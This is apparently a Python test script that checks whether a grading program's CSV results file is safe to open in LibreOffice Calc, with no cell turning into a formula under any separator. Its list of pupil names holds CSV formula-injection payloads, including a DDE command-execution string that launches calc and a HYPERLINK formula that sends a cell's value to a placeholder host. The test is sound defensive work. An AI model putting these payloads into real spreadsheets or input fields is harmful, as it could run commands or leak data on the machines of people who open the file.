#!/usr/bin/env python3
# Thirty pupils with hostile names take a one-question test, and the results file is opened
# by LibreOffice Calc as a spreadsheet opens a CSV on a double click, with each separator it
# may pick (comma, semicolon, tab, blank), formulas evaluated:
#   results_spreadsheet.py KORVEX
# No cell may hold a formula; read with commas, the pupil column holds each name as Python's
# csv module reads it. Exits 77 (skipped) where LibreOffice is not installed.
import csv
import os
import shutil
import subprocess
import sys
import tempfile
import xml.etree.ElementTree as ET

from one_question_test import write_one_question_test

HOSTILE_NAMES = [
    "=1+1",
    "x;=1+1;",
    'x;=HYPERLINK("http://example.invalid/?"&A1;"clic");',
    "+1+1",
    "-1+1",
    "@SUM(1;1)",
    "x,=1+1",
    "x =1+1",
    "x\t=1+1",
    '"=1+1"',
    'x;"=1+1";y',
    'x"";=1+1',
    " =1+1",
    ";=1+1",
    ",=1+1",
    "x;;=1+1",
    "x; =1+1",
    "=cmd|' /C calc'!A0",
    "x;-2+3",
    "x;+A1",
    "x;@A1",
    "x\r\n=1+1",
    "x\n;=1+1",
    "=1+1;=2+2,=3+3\t=4+4 =5+5",
    "Zoé;=SUM(A1:A9)",
    "x;'=1+1",
    'x;""=1+1',
    '"x;=1+1',
    'x"; =1+1',
    "x;\u00a0=1+1",
]

# Field separators as LibreOffice's CSV filter names them (character codes).
SEPARATORS = {"comma": "44", "semicolon": "59", "tab": "9", "blank": "32"}

TABLE = "urn:oasis:names:tc:opendocument:xmlns:table:1.0"
TEXT = "urn:oasis:names:tc:opendocument:xmlns:text:1.0"


def open_in_calc(csv_path, separator, outdir, profile):
    # Options: separator, text delimiter ", UTF-8, from line 1, no column formats, default
    # language, quoted fields not forced to text, special numbers detected, (3 export
    # options), all sheets, formulas evaluated.
    options = f"{separator},34,76,1,,0,false,true,false,false,false,-1,true"
    subprocess.run(
        ["soffice", f"-env:UserInstallation=file://{profile}", "--headless", "--norestore",
         f"--infilter=Text - txt - csv (StarCalc):{options}", "--convert-to", "fods", "--outdir", outdir, csv_path],
        check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, timeout=120)
    return rows_of(ET.parse(os.path.join(outdir, "ONE.fods")))


def paragraph_text(element):
    """The text of an ODF paragraph: runs of blanks stand as text:s, tabs as text:tab."""
    out = element.text or ""
    for child in element:
        if child.tag == f"{{{TEXT}}}s":
            out += " " * int(child.get(f"{{{TEXT}}}c", "1"))
        elif child.tag == f"{{{TEXT}}}tab":
            out += "\t"
        elif child.tag == f"{{{TEXT}}}line-break":
            out += "\n"
        else:
            out += paragraph_text(child)
        out += child.tail or ""
    return out


def cell_text(cell):
    return "\n".join(paragraph_text(p) for p in cell.iter(f"{{{TEXT}}}p"))


def rows_of(tree):
    """The first sheet's rows as lists of (cell text, formula or None)."""
    table = next(tree.iter(f"{{{TABLE}}}table"))
    rows = []
    for row in table.iter(f"{{{TABLE}}}table-row"):
        cells = []
        for cell in row:
            if cell.tag not in (f"{{{TABLE}}}table-cell", f"{{{TABLE}}}covered-table-cell"):
                continue
            repeat = min(int(cell.get(f"{{{TABLE}}}number-columns-repeated", "1")), 64)
            cells += [(cell_text(cell), cell.get(f"{{{TABLE}}}formula"))] * repeat
        rows.append(cells)
    return rows


def main():
    korvex = os.path.abspath(sys.argv[1])
    if shutil.which("soffice") is None:
        print("SKIP: LibreOffice (soffice) is not installed")
        return 77
    with tempfile.TemporaryDirectory(prefix="korvex-calc-") as scratch:
        write_one_question_test(scratch)
        for i, name in enumerate(HOSTILE_NAMES):
            run = subprocess.run([korvex, "--headless", "--seed", str(i + 1), "--script", "pupil.script",
                                  "--pupil", name, "one"], cwd=scratch, capture_output=True, timeout=60)
            if run.returncode != 0 or run.stdout or run.stderr:
                print(f"FAIL: the pass of {name!r} ended with status {run.returncode}: {run.stderr!r}")
                return 1
        csv_path = os.path.join(scratch, "ONE.CSV")
        with open(csv_path, newline="", encoding="utf-8") as f:
            records = list(csv.reader(f, strict=True))[1:]
        if len(records) != len(HOSTILE_NAMES):
            print(f"FAIL: {len(records)} records for {len(HOSTILE_NAMES)} passes")
            return 1
        failed = False
        for label, separator in SEPARATORS.items():
            profile = tempfile.mkdtemp(prefix="korvex-calc-profile-", dir=scratch)
            outdir = tempfile.mkdtemp(prefix=f"korvex-calc-{label}-", dir=scratch)
            rows = open_in_calc(csv_path, separator, outdir, profile)
            formulas = [(r, c, f) for r, row in enumerate(rows, 1) for c, (_, f) in enumerate(row, 1) if f]
            for r, c, f in formulas:
                print(f"FAIL: separator {label}: row {r}, column {c} holds the formula {f}")
                failed = True
            if label == "comma":
                shown = [row[1][0] if len(row) > 1 else None for row in rows[1:len(records) + 1]]
                wanted = [record[1] for record in records]
                if shown != wanted:
                    print(f"FAIL: the pupil column reads {shown}, not {wanted}")
                    failed = True
            print(f"separator {label}: {len(rows)} rows, {len(formulas)} formulas")
        return 1 if failed else 0


if __name__ == "__main__":
    sys.exit(main())
